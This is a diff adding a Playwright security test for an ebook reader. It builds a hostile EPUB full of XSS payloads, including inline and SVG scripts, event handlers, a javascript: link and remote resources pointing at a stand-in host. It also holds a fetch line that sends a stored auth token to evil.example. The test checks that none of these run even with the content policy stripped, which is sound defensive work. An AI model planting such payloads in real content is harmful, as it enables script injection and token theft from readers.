@@ -1,0 +1,113 @@
+import { strToU8, zipSync } from 'fflate'
+import type { Page } from '@playwright/test'
+import { test, expect, startServer, type RunningServer } from './harness'
+
+let srv: RunningServer | undefined
+test.afterEach(async () => { await srv?.stop(); srv = undefined })
+
+const EVIL = 'https://evil.example'
+
+// Every way a book can try to run script or reach another site. Each payload that runs sets
+// top.__ran (or shows a dialog, or makes a request to evil.example).
+const CHAPTER = `<?xml version="1.0" encoding="utf-8"?>
+<html xmlns="http://www.w3.org/1999/xhtml" xmlns:svg="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">
+<head>
+  <title>Harbour</title>
+  <meta http-equiv="refresh" content="3;url=${EVIL}/refresh"/>
+  <link rel="stylesheet" type="text/css" href="style.css"/>
+  <link rel="stylesheet" href="${EVIL}/remote.css"/>
+  <style>@import url(${EVIL}/import.css); .bg { background: url(${EVIL}/bg.png) }</style>
+  <script>top.__ran = 'inline'; alert('inline')</script>
+  <script src="${EVIL}/remote.js"></script>
+</head>
+<body onload="top.__ran = 'body onload'">
+  <h1>The hostile harbour</h1>
+  <p class="bg" onmouseover="top.__ran = 'hover'">A quiet paragraph of the book.</p>
+  <img src="missing.png" onerror="top.__ran = 'onerror'; alert('onerror')"/>
+  <img src="${EVIL}/pixel.png"/>
+  <svg:svg width="10" height="10" onload="top.__ran = 'svg onload'">
+    <svg:script>top.__ran = 'svg script'</svg:script>
+    <svg:image xlink:href="${EVIL}/svg.png" width="10" height="10"/>
+  </svg:svg>
+  <p><a href="javascript:top.__ran = 'link'; alert('link')">Tap me</a></p>
+  <iframe src="${EVIL}/frame"></iframe>
+  <object data="${EVIL}/object"></object>
+  <script>fetch('${EVIL}/fetch?t=' + localStorage.getItem('ondrel.token')); navigator.sendBeacon('${EVIL}/beacon', 'x')</script>
+</body>
+</html>`
+
+const STYLE = `@font-face { font-family: Evil; src: url(${EVIL}/font.woff) } body { font-family: Evil, serif }`
+
+function hostileEpub(): Buffer {
+  const opf = `<?xml version="1.0" encoding="utf-8"?>
+<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="id">
+  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
+    <dc:identifier id="id">urn:uuid:5b1c0b9e-0a4e-4c8e-9a55-1d2b3c4d5e6f</dc:identifier>
+    <dc:title>The Hostile Harbour</dc:title><dc:creator>Mallory</dc:creator><dc:language>en</dc:language>
+  </metadata>
+  <manifest>
+    <item id="c1" href="c1.xhtml" media-type="application/xhtml+xml" properties="scripted svg"/>
+    <item id="css" href="style.css" media-type="text/css"/>
+    <item id="js" href="evil.js" media-type="application/javascript"/>
+  </manifest>
+  <spine><itemref idref="c1"/></spine>
+</package>`
+  return Buffer.from(zipSync({
+    mimetype: [strToU8('application/epub+zip'), { level: 0 }],
+    'META-INF/container.xml': strToU8('<?xml version="1.0"?><container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container"><rootfiles><rootfile full-path="content.opf" media-type="application/oebps-package+xml"/></rootfiles></container>'),
+    'content.opf': strToU8(opf),
+    'c1.xhtml': strToU8(CHAPTER),
+    'style.css': strToU8(STYLE),
+    'evil.js': strToU8("top.__ran = 'book script file'"),
+  }))
+}
+
+/** Serves the app as a proxy would that drops the policy header, and, with `meta`, the start page's policy too. */
+async function withoutPolicy(page: Page, origin: string, { meta }: { meta: boolean }) {
+  await page.route(`${origin}/**`, async route => {
+    const res = await route.fetch()
+    const headers = { ...res.headers() }
+    delete headers['content-security-policy']
+    const url = new URL(route.request().url())
+    const isStart = url.pathname === '/' || url.pathname === '/index.html'
+    const body = isStart && meta ? (await res.text()).replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '') : await res.body()
+    await route.fulfill({ response: res, headers, body })
+  })
+}
+
+for (const [label, meta] of [['the policy header dropped', false], ['the header and the start page’s policy both dropped', true]] as const) {
+  test(`a hostile EPUB runs nothing and reaches no other site, with ${label}`, async ({ page, consoleLines }) => {
+    srv = await startServer({ library: 'fixture' })
+    const up = await fetch(`${srv.url}/api/upload`, { method: 'POST', headers: { 'x-filename': 'hostile.epub' }, body: hostileEpub() })
+    expect(up.status).toBe(200)
+    const { book } = await up.json() as { book: { id: number } }
+
+    const origin = new URL(srv.url).origin
+    const foreign: string[] = []
+    const dialogs: string[] = []
+    page.on('request', r => { if (!/^(blob|data):/.test(r.url()) && new URL(r.url()).origin !== origin) foreign.push(r.url()) })
+    page.on('dialog', d => { dialogs.push(d.message()); void d.dismiss() })
+    await withoutPolicy(page, origin, { meta })
+
+    await page.goto(`${srv.url}/#/read/${book.id}/EPUB`)
+    await expect(page.locator('.reader-pct')).toHaveText(/^\d+%/)
+    const frame = async () => {
+      for (const f of page.frames()) if (await f.getByText('A quiet paragraph of the book.').count()) return f
+      return null
+    }
+    await expect.poll(frame).not.toBeNull()
+    const book$ = (await frame())!
+    await book$.getByText('A quiet paragraph of the book.').hover()
+    await book$.getByText('Tap me').click()
+    // Past the book's own refresh delay.
+    await page.waitForTimeout(3500)
+
+    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull()
+    expect(dialogs).toEqual([])
+    expect(foreign).toEqual([])
+    expect(consoleLines.filter(l => l.startsWith('[pageerror]'))).toEqual([])
+    // No refresh took the frame or the app elsewhere.
+    expect(await book$.getByText('A quiet paragraph of the book.').count()).toBe(1)
+    expect(page.url()).toContain(`#/read/${book.id}/EPUB`)
+  })
+}
